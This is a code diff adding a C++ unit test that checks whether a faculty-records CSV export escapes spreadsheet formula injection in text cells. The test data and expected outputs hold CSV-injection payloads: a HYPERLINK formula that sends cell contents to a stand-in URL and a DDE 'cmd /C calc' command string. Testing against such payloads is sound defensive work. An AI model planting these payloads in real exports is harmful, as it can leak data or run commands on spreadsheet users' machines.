@@ -249,6 +249,54 @@ TEST_F(FacultyViewTest, ExportWritesEveryRowQuotedAndComesBackToTheCurrentRecord
     EXPECT_EQ(v->grid->DataLink().ActiveRow(), 2);
 }
 
+// A text a spreadsheet would run as a formula is written so that it shows
+// as text (the export once wrote such cells as they were); a number, even a
+// negative one, stays a number. The spreadsheet kinds add a byte-order mark
+// and their separator; the plain kind writes every value as stored.
+TEST_F(FacultyViewTest, ExportGuardsTextCellsAgainstFormulasButNotNumbers) {
+    if (!v->tr->Active())
+        v->tr->StartTransaction();
+    TFIBQuery q;
+    q.SetDatabase(v->db);
+    q.SetTransaction(v->tr);
+    for (const char* sql :
+         {"insert into fakultet values (-5, 'Мінус', '-5')",
+          "update fakultet set nazva = '=HYPERLINK(\"http://x\"&A1,\"Open\")', knazva = '-5' "
+          "where f_id = 1",
+          "update fakultet set nazva = '@SUM(A1:A2)', knazva = '''quoted' where f_id = 2",
+          "update fakultet set nazva = '+cmd|'' /C calc''!A0', knazva = 'O''Brien' "
+          "where f_id = 3"}) {
+        q.SetSQLText(QString::fromUtf8(sql));
+        q.ExecQuery();
+    }
+    v->Open();
+    QTemporaryDir dir;
+    const QString path = dir.filePath("faculties.csv");
+    const auto exported = [&](const TCsvWriteOptions& options) {
+        TCsvExport exporter(*v->ds, GridColumns(*v->grid), options);
+        EXPECT_TRUE(exporter.Run(path));
+        return ReadAll(path);
+    };
+    EXPECT_EQ(exported({}), "F_ID,_NAME_,_SHORT_NAME_\r\n"
+                            "-5,Мінус,'-5\r\n"
+                            "1,\"'=HYPERLINK(\"\"http://x\"\"&A1,\"\"Open\"\")\",'-5\r\n"
+                            "2,'@SUM(A1:A2),''quoted\r\n"
+                            "3,'+cmd|' /C calc'!A0,O'Brien\r\n");
+    EXPECT_EQ(exported(CsvWriteOptions(TCsvFlavour::cfSpreadsheetSemicolons)),
+              "\xEF\xBB\xBF"
+              "F_ID;_NAME_;_SHORT_NAME_\r\n"
+              "-5;Мінус;'-5\r\n"
+              "1;\"'=HYPERLINK(\"\"http://x\"\"&A1,\"\"Open\"\")\";'-5\r\n"
+              "2;'@SUM(A1:A2);''quoted\r\n"
+              "3;'+cmd|' /C calc'!A0;O'Brien\r\n");
+    EXPECT_EQ(exported(CsvWriteOptions(TCsvFlavour::cfPlain)),
+              "F_ID,_NAME_,_SHORT_NAME_\r\n"
+              "-5,Мінус,-5\r\n"
+              "1,\"=HYPERLINK(\"\"http://x\"\"&A1,\"\"Open\"\")\",-5\r\n"
+              "2,@SUM(A1:A2),'quoted\r\n"
+              "3,+cmd|' /C calc'!A0,O'Brien\r\n");
+}
+
 TEST_F(FacultyViewTest, ACancelledOrFailedExportLeavesNoFile) {
     v->Open();
     QTemporaryDir dir;
